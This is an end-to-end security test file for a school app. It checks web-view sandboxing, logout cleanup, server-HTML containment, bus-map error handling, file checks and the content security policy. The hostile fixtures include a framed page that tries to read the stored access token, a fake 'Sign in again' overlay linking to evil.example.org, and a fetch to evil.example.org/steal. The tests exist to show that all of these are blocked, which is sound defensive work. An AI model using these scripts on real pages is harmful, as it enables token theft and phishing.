// Hostile answers: whatever the school's server or a page shown in the app carries, nothing of it runs with the
// app's rights, draws outside its own box, outlives the session it belongs to, or leaves a screen hanging.
import { createServer, type Server } from 'node:http';
import type { Page } from '@playwright/test';
import { DEMO } from '../../standin/client.mjs';
import { E2E_ORIGIN, E2E_OTHER_PORT } from './ports.mjs';
import { expect, seedStore, signedInStudent as signedIn, still, test, topRoute } from './fixtures';

const top = (page: Page, route: string) => page.locator(`[data-route="${route}"]`);

/** A screenshot once transitions and fade-ins have ended. */
async function shot(page: Page, name: string): Promise<void> {
  await still(page);
  await page.screenshot({ path: `screenshots/${name}.png` });
}

async function openHome(page: Page): Promise<void> {
  await seedStore(page, signedIn);
  await page.goto('/');
  await expect.poll(() => topRoute(page), { timeout: 10_000 }).toBe('/home');
  await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
}

async function openProfile(page: Page): Promise<void> {
  await page.getByRole('button', { name: `Student ${DEMO.student.name}` }).click();
  await expect.poll(() => topRoute(page)).toBe('/ProfileScreen');
}

// ── 1. the in-app web view ──

/** A page of another site that reports its origin to the app's window and then sends its frame to "to". */
const HOP_PAGE = `<!doctype html><meta charset="utf-8"><title>Hop</title><script>
parent.postMessage({ probe: 'hop', origin: self.origin }, '*');
location.href = new URLSearchParams(location.search).get('to');
</script>`;

/** A page on the app's origin (the server answers it) that tries the app's store and the app's window. */
const HOSTILE_PAGE = `<!doctype html><meta charset="utf-8"><title>Hostile</title><script>
let token = 'denied', wrote = 'denied';
try { token = String(localStorage.getItem('brivolane.access_token')); } catch (e) {}
try { parent.document.body.setAttribute('data-hijacked', 'yes'); wrote = 'wrote'; } catch (e) {}
parent.postMessage({ probe: 'hostile', origin: self.origin, token, wrote }, '*');
</script>`;

async function startHopServer(): Promise<Server> {
  const server = createServer((req, res) => {
    if (!(req.url ?? '').startsWith('/hop?')) return void res.writeHead(404).end();
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' }).end(HOP_PAGE);
  });
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(E2E_OTHER_PORT, '127.0.0.1', () => resolve());
  });
  return server;
}

interface Probe {
  from: string;
  probe: string;
  origin: string;
  token?: string;
  wrote?: string;
}

test('event web page: a page of another site that sends its frame back to the app\'s origin never gets the app\'s rights', async ({ page, standin, session }) => {
  const server = await startHopServer();
  try {
    // The frame's requests to the app's origin carry no session cookie (another site's frame): name the session.
    const hostile = `${E2E_ORIGIN}/event-pages/hostile/?session=${session}`;
    await standin.script('event-pages/', { raw: HOSTILE_PAGE, contentType: 'text/html; charset=utf-8' });
    const hop = (host: string, to: string) => `http://${host}:${E2E_OTHER_PORT}/hop?to=${encodeURIComponent(to)}`;
    const other = `http://localhost:${E2E_OTHER_PORT}`;
    const cases = [
      // Another host's page keeps its own origin; the app's origin that it hops to gets none of the app's rights.
      { title: 'Another Site', link: hop('localhost', hostile), sandbox: 'allow-scripts allow-forms allow-popups allow-same-origin', hopOrigin: other },
      // The app's own host on another port is not plainly another site: an opaque origin from the start.
      { title: 'Another Port', link: hop('127.0.0.1', hostile), sandbox: 'allow-scripts allow-forms allow-popups', hopOrigin: 'null' },
      // The app itself is never shown in a frame.
      { title: 'The App Itself', link: hop('localhost', `${E2E_ORIGIN}/`), sandbox: 'allow-scripts allow-forms allow-popups allow-same-origin', hopOrigin: other },
    ];
    await standin.script('get_event_activity_api/', {
      json: {
        status: 200,
        msg: 'ok',
        event_activity: cases.map((c) => ({ title: c.title, description: null, details: [{ content_type: 'drive link', content: c.link, content_file: null }] })),
      },
    });
    await openHome(page);
    await openProfile(page);
    await page.getByRole('button', { name: 'Events' }).click();
    await expect.poll(() => topRoute(page)).toBe('/event');
    await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
    await page.evaluate(() => {
      const w = window as unknown as { __probes: unknown[] };
      w.__probes = [];
      addEventListener('message', (e) => {
        if (typeof e.data === 'object' && e.data && 'probe' in e.data) w.__probes.push({ from: e.origin, ...e.data });
      });
    });
    const probes = () => page.evaluate(() => (window as unknown as { __probes: Probe[] }).__probes.splice(0));

    for (const c of cases) {
      await top(page, '/event').getByRole('button', { name: c.title, exact: true }).click();
      await expect.poll(() => topRoute(page)).toBe('/EventGoogleImages');
      const frameEl = top(page, '/EventGoogleImages').locator('iframe');
      await expect(frameEl).toHaveAttribute('sandbox', c.sandbox);
      const frame = (await (await frameEl.elementHandle())!.contentFrame())!;
      if (c.title === 'The App Itself') {
        await expect.poll(() => frame.url()).not.toContain('/hop?');
        // The app's origin refuses to be framed: the frame ends on the browser's error page, the app never starts.
        await expect.poll(() => frame.url()).toBe('chrome-error://chromewebdata/');
        expect(await probes()).toEqual([{ from: c.hopOrigin, probe: 'hop', origin: c.hopOrigin }]);
      } else {
        const seen: Probe[] = [];
        await expect.poll(async () => (seen.push(...(await probes())), seen.length)).toBe(2);
        expect(seen).toEqual([
          { from: c.hopOrigin, probe: 'hop', origin: c.hopOrigin },
          { from: 'null', probe: 'hostile', origin: 'null', token: 'denied', wrote: 'denied' },
        ]);
      }
      expect(await page.evaluate(() => document.body.hasAttribute('data-hijacked'))).toBe(false);
      await shot(page, `hostile_web_view_${c.title.toLowerCase().replaceAll(' ', '_')}`);
      await top(page, '/EventGoogleImages').getByRole('button', { name: 'Back' }).click();
      await expect.poll(() => topRoute(page)).toBe('/event');
    }
  } finally {
    server.closeAllConnections();
    await new Promise<void>((resolve) => server.close(() => resolve()));
  }
});

// ── 2. the end of a session ──

/** How many documents the app keeps (read only once the app has made its database). */
function keptDocuments(page: Page): Promise<number> {
  return page.evaluate(
    () =>
      new Promise<number>((resolve, reject) => {
        const open = indexedDB.open('brivolane-documents');
        open.onerror = () => reject(open.error);
        open.onsuccess = () => {
          const db = open.result;
          const count = db.transaction('documents').objectStore('documents').count();
          count.onsuccess = () => (db.close(), resolve(count.result));
          count.onerror = () => reject(count.error);
        };
      }),
  );
}

/** The device's push subscription (a headless browser has no push service): alive until the app ends it. */
async function fakePushSubscription(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __pushSubscriptionLive: boolean };
    w.__pushSubscriptionLive = true;
    PushManager.prototype.getSubscription = async function () {
      if (!w.__pushSubscriptionLive) return null;
      return { endpoint: 'https://push.example/device-1', unsubscribe: async () => ((w.__pushSubscriptionLive = false), true) } as unknown as PushSubscription;
    };
  });
}
const pushSubscriptionLive = (page: Page) => page.evaluate(() => (window as unknown as { __pushSubscriptionLive: boolean }).__pushSubscriptionLive);

async function keepFirstCircular(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Circular' }).click();
  await expect.poll(() => topRoute(page)).toBe('/circular');
  const card = page.getByRole('list', { name: 'Circulars' }).getByRole('listitem').first();
  await Promise.all([page.waitForEvent('download'), card.getByRole('button', { name: 'Download ptm_notice.pdf' }).click()]);
  await expect(card.getByRole('button', { name: 'Open ptm_notice.pdf' })).toBeVisible();
}

test('the end of a session takes the kept documents and the push registration with it; a failed logout keeps both', async ({ page, standin }) => {
  await fakePushSubscription(page);
  await seedStore(page, { ...signedIn, birthday_dialog_shown: true });
  await page.goto('/');
  await expect.poll(() => topRoute(page), { timeout: 10_000 }).toBe('/home');
  await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
  await keepFirstCircular(page);
  expect(await keptDocuments(page)).toBe(1);
  await page.getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => topRoute(page)).toBe('/home');
  await openProfile(page);

  // The server refuses the logout: the session, its documents and its push registration all stay.
  const confirm = page.getByRole('alertdialog', { name: 'Confirm' });
  await standin.script('Logout_api/', { json: { status: 400, msg: 'Could not sign out' }, times: 1 });
  await page.getByRole('button', { name: 'Logout' }).click();
  await confirm.getByRole('button', { name: 'Yes' }).click();
  await expect.poll(async () => (await standin.log('Logout_api/')).length).toBe(1);
  await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
  await confirm.getByRole('button', { name: 'No' }).click();
  expect(await keptDocuments(page)).toBe(1);
  expect(await pushSubscriptionLive(page)).toBe(true);

  await page.getByRole('button', { name: 'Logout' }).click();
  await confirm.getByRole('button', { name: 'Yes' }).click();
  await expect.poll(() => topRoute(page)).toBe('/LoginScreen');
  expect(await keptDocuments(page)).toBe(0);
  await expect.poll(() => pushSubscriptionLive(page)).toBe(false);

  // The next student of this phone finds the circular not downloaded.
  const next = DEMO.students[1]!;
  await page.getByRole('textbox', { name: 'student code' }).fill(next.code);
  await page.getByRole('textbox', { name: 'mobile number' }).fill(next.mobile);
  await page.getByRole('button', { name: 'Get OTP' }).click();
  await page.getByLabel('Enter OTP').fill(DEMO.otp);
  await page.getByRole('button', { name: 'Sign In' }).click();
  await expect.poll(() => topRoute(page), { timeout: 10_000 }).toBe('/home');
  await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
  await page.getByRole('button', { name: 'Circular' }).click();
  await expect.poll(() => topRoute(page)).toBe('/circular');
  const card = page.getByRole('list', { name: 'Circulars' }).getByRole('listitem').first();
  await expect(card.getByRole('button', { name: 'Download ptm_notice.pdf' })).toBeVisible();
  await shot(page, 'hostile_next_user_circulars');

  // Access denied ends the session the same way.
  await Promise.all([page.waitForEvent('download'), card.getByRole('button', { name: 'Download ptm_notice.pdf' }).click()]);
  await expect(card.getByRole('button', { name: 'Open ptm_notice.pdf' })).toBeVisible();
  await page.evaluate(() => ((window as unknown as { __pushSubscriptionLive: boolean }).__pushSubscriptionLive = true));
  await standin.state({ studentStatus: 405 });
  await page.getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => topRoute(page)).toBe('/AccessDeniedScreen');
  await expect.poll(() => keptDocuments(page)).toBe(0);
  await expect.poll(() => pushSubscriptionLive(page)).toBe(false);
});

// ── 3. server HTML ──

/** Blocks of server HTML that try to cover the app, its app bar and its back control with a fake link. */
const COVERING_HTML =
  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff; padding-top: 220px; text-align: center">' +
  '<a href="https://evil.example.org/signin">Sign in again</a></div>' +
  '<p style="position: absolute; top: 0; left: 0; width: 100vw; height: 80px; margin: 0; background: #c00; z-index: 99">Over the bar</p>' +
  '<p style="position: relative; top: -300px; z-index: 99; background: #c00">Pulled up</p>' +
  '<p>Dear parents, welcome.</p>';

/** What the page shows at the middle of an element's box. */
async function hitAt(page: Page, selector: string): Promise<string> {
  return page.evaluate((sel) => {
    const el = document.querySelector(sel)!;
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
    return hit && el.contains(hit) ? 'itself' : (hit?.textContent ?? 'nothing').trim().slice(0, 40);
  }, selector);
}

test("the principal's message draws only inside its own box: nothing covers the app bar or the back control", async ({ page, standin }) => {
  await standin.script('get_President_Message/', { merge: { president_introduction: COVERING_HTML } });
  await openHome(page);
  await page.getByText("Principal's Message", { exact: true }).click();
  await expect.poll(() => topRoute(page)).toBe('/principal_message');
  const screen = top(page, '/principal_message');
  const box = screen.locator('.pmsg-introduction');
  await expect(box.getByRole('link', { name: 'Sign in again' })).toBeAttached();
  await still(page);
  await shot(page, 'hostile_principal_message');

  const bar = '[data-route="/principal_message"] .pmsg-appbar';
  for (const part of ['.pmsg-back', '.pmsg-title']) expect(await hitAt(page, `${bar} ${part}`)).toBe('itself');
  expect(await hitAt(page, '[data-route="/principal_message"] .pmsg-photo')).toBe('itself');
  // Everything the message draws stays inside its box.
  const inner = await box.evaluate((el) => {
    const r = el.getBoundingClientRect();
    return [...el.querySelectorAll('*')].every((c) => {
      const b = c.getBoundingClientRect();
      const visible = { left: Math.max(b.left, r.left), right: Math.min(b.right, r.right), top: Math.max(b.top, r.top), bottom: Math.min(b.bottom, r.bottom) };
      // A part that reaches outside the box is cut at its edge: what shows of it is inside.
      return visible.left >= r.left && visible.right <= r.right && visible.top >= r.top && visible.bottom <= r.bottom;
    }) && getComputedStyle(el).overflowY !== 'visible';
  });
  expect(inner).toBe(true);
  await screen.getByRole('button', { name: 'Back' }).click();
  await expect.poll(() => topRoute(page)).toBe('/home');
});

// ── 4. the live bus map ──

test.describe('the bus map', () => {
  const LIVE = 'get_driver_live_latlng/';
  const DIRECTIONS = 'maps/api/directions/json';
  test.use({ permissions: ['geolocation'], geolocation: { latitude: 18.5204, longitude: 73.8567 } });

  const NO_ROAD = 'The road from the bus to you could not be found, so it is not shown.';
  const answers = [
    { what: 'the directions service refuses', endpoint: DIRECTIONS, script: { json: { status: 'REQUEST_DENIED', error_message: 'The provided API key is invalid.', routes: [] } }, why: NO_ROAD },
    { what: 'the directions service answers an HTTP error', endpoint: DIRECTIONS, script: { httpStatus: 503, raw: 'Service Unavailable', contentType: 'text/plain' }, why: NO_ROAD },
    { what: 'no route comes back', endpoint: DIRECTIONS, script: { json: { status: 'OK', routes: [] } }, why: NO_ROAD },
    // No position was ever received: the stops show, and the bus once a position can be read.
    { what: 'the bus position is not a finite number', endpoint: LIVE, script: { merge: { driver_info: { current_lat: '1e999' } } },
      why: "The bus's position is not known yet, so the road from the bus to you is not shown." },
  ];
  for (const a of answers) {
    test(`when ${a.what}, the map shows the bus and its stops, says why the road is not shown, and keeps polling`, async ({ page, standin }) => {
      await standin.script(a.endpoint, a.script);
      await seedStore(page, { ...signedIn, birthday_dialog_shown: true });
      await page.goto('/');
      await expect.poll(() => topRoute(page), { timeout: 10_000 }).toBe('/home');
      await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
      await page.getByRole('button', { name: /^Transportation/ }).click();
      await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
      await page.getByRole('button', { name: 'Track Bus' }).click();
      await expect(page.getByRole('heading', { name: 'Track Bus' })).toBeVisible();

      const why = page.getByRole('status').filter({ hasText: a.why });
      const bus = a.endpoint === LIVE ? 0 : 1;
      await expect(page.getByRole('region', { name: 'Bus map' })).toBeVisible();
      await expect(why).toBeVisible();
      await expect(page.getByRole('img', { name: 'School Bus' })).toHaveCount(bus);
      await expect(page.locator('[data-marker-id]')).toHaveCount(4 + bus);
      await expect(page.getByText(/^Distance : /)).toHaveCount(0);
      await expect(page.locator('path.map-polyline-route')).toHaveCount(0);
      // The camera takes in what is shown a second after the map comes.
      await page.clock.runFor(1_000);
      await shot(page, `hostile_bus_map_${a.what.replaceAll(' ', '_')}`);

      // Polling goes on; once the answers are whole again the road comes back.
      const polls = (await standin.log(LIVE)).length;
      await standin.clearScripts();
      await page.clock.runFor(10_000);
      await expect.poll(async () => (await standin.log(LIVE)).length).toBeGreaterThan(polls);
      await expect(page.getByText(/^Distance : \d+(\.\d)? km \| Duration : \d+ mins?$/)).toBeVisible();
      await expect(why).toHaveCount(0);
      await expect(page.locator('path.map-polyline-route')).toHaveCount(1);
      await expect(page.getByRole('img', { name: 'School Bus' })).toBeVisible();
    });
  }
});

// ── 5. file names and the files behind them ──

test('a long document name keeps its kind; a ".pdf" that is no whole PDF is not kept', async ({ page, context, standin }) => {
  const longName = `${'minutes_of_the_parents_meeting_'.repeat(8)}.txt`;
  expect(longName).toHaveLength(252);
  const circular = (main_title: string, path: string) => ({ created_date: '2026-03-14', main_title, title: main_title, circular: path });
  await standin.script('get_circular_notice_api/', {
    json: {
      status: 200,
      msg: 'ok',
      circular: [circular('Minutes', `circulars/${longName}`), circular('A page', 'circulars/notice.pdf'), circular('Cut short', 'circulars/timetable.pdf')],
    },
  });
  await openHome(page);
  await page.getByRole('button', { name: 'Circular' }).click();
  await expect.poll(() => topRoute(page)).toBe('/circular');
  const cards = page.getByRole('list', { name: 'Circulars' }).getByRole('listitem');
  await expect(cards).toHaveCount(3);
  await expect(page.getByRole('dialog', { name: 'Loading' })).toHaveCount(0);
  // The dashboard's pictures have come: the next three files are the documents'.
  await expect.poll(async () => (await standin.log('media/')).length).toBeGreaterThan(0);
  await standin.clearLog();
  await standin.script('media/', { times: 1, raw: 'Minutes of the meeting.', contentType: 'text/plain; charset=utf-8' });
  await standin.script('media/', { times: 1, raw: '<!doctype html><title>Sign in</title><p>Please sign in.</p>', contentType: 'text/html; charset=utf-8' });
  await standin.script('media/', { times: 1, raw: '%PDF-1.4\n1 0 obj\n<<>>\nendobj\nxref\n0 4', contentType: 'application/pdf' });

  // Cut to the safe length before its extension: kept as a text, and "Open" shows it.
  const kept = `${longName.slice(0, 176)}.txt`;
  const [download] = await Promise.all([page.waitForEvent('download'), cards.nth(0).getByRole('button', { name: /^Download / }).click()]);
  expect(download.suggestedFilename()).toBe(kept);
  const open = cards.nth(0).getByRole('button', { name: `Open ${kept}` });
  await expect(open).toBeVisible();
  const [shown] = await Promise.all([context.waitForEvent('page'), open.click()]);
  expect(shown.url()).toMatch(/^blob:/);
  await expect(shown.locator('body')).toHaveText('Minutes of the meeting.');
  await shown.close();

  // An HTML page and a file cut short under a ".pdf" name: the error, nothing kept, the download still offered.
  for (const [i, name, error] of [[1, 'notice.pdf', 'The file is not a PDF document.'], [2, 'timetable.pdf', 'The file arrived incomplete.']] as const) {
    await cards.nth(i).getByRole('button', { name: `Download ${name}` }).click();
    await expect(page.locator('.snackbar')).toContainText(error);
    await expect(cards.nth(i).getByRole('button', { name: `Download ${name}` })).toBeVisible();
    if (i === 1) await shot(page, 'hostile_document_not_a_pdf');
    await page.clock.runFor(5_000);
    await expect(page.locator('.snackbar')).toHaveCount(0);
  }
  expect((await standin.log('media/')).map((e: { path: string }) => e.path.split('/').pop())).toEqual([longName, 'notice.pdf', 'timetable.pdf']);
});

// ── 6. the second line of defence ──

test('the app runs only its own scripts and talks only to its configured servers; the demo server sends its headers', async ({ page, request, cspViolations }) => {
  // The demo server: no guessing of types, the referrer rule, and the app never in a frame.
  const app = await request.get('/');
  expect(app.headers()).toMatchObject({
    'x-content-type-options': 'nosniff',
    'referrer-policy': 'strict-origin-when-cross-origin',
    'content-security-policy': "frame-ancestors 'none'",
  });
  const api = await request.post('/api/check_studentstatus/', { data: {} });
  expect(api.headers()).toMatchObject({ 'x-content-type-options': 'nosniff', 'referrer-policy': 'strict-origin-when-cross-origin' });

  await openHome(page);
  const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
  await expect(meta).toHaveCount(1);
  const policy = await meta.getAttribute('content');
  // The app's own faces still load under it.
  expect(await page.evaluate(() => document.fonts.ready.then((set) => [...set].filter((f) => f.status === 'loaded').map((f) => f.family)))).toContain('LexendRegular');
  const directive = (name: string) => policy!.split('; ').find((d) => d.startsWith(`${name} `));
  expect(directive('script-src')).toBe("script-src 'self'");
  expect(directive('object-src')).toBe("object-src 'none'");
  expect(directive('base-uri')).toBe("base-uri 'none'");
  // This build's API, portal and directions service are all the stand-in.
  expect(directive('connect-src')).toBe(`connect-src 'self' ${E2E_ORIGIN}`);

  // What a text the app shows might try, were it ever to reach the page as markup: none of it runs or connects.
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true';
    document.body.append(inline);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.__handlerRan = true');
    handler.src = 'data:,broken';
    document.body.append(handler);
    // In a task of the page's own (code the test runner evaluates directly may always compile strings).
    const evaluated = await new Promise<string>((resolve) => {
      const channel = new MessageChannel();
      channel.port1.onmessage = () => {
        try {
          resolve(String(new Function('return "ran"')()));
        } catch {
          resolve('refused');
        }
      };
      channel.port2.postMessage(null);
    });
    let fetched = 'refused';
    await fetch('https://evil.example.org/steal').then(() => (fetched = 'sent'), () => undefined);
    const base = document.createElement('base');
    base.href = 'https://evil.example.org/';
    document.head.append(base);
    const object = document.createElement('object');
    object.data = '/favicon.svg';
    document.body.append(object);
    return { inline: w.__inlineRan ?? false, handler: w.__handlerRan ?? false, evaluated, fetched, base: document.baseURI };
  });
  expect(outcome).toEqual({ inline: false, handler: false, evaluated: 'refused', fetched: 'refused', base: `${E2E_ORIGIN}/` });
  await expect.poll(() => [...new Set(cspViolations.map((v) => v.split(' ')[0]))].sort()).toEqual(
    ['base-uri', 'connect-src', 'object-src', 'script-src', 'script-src-attr', 'script-src-elem'],
  );
  // The refusals this test provoked are not the app's.
  cspViolations.length = 0;
});
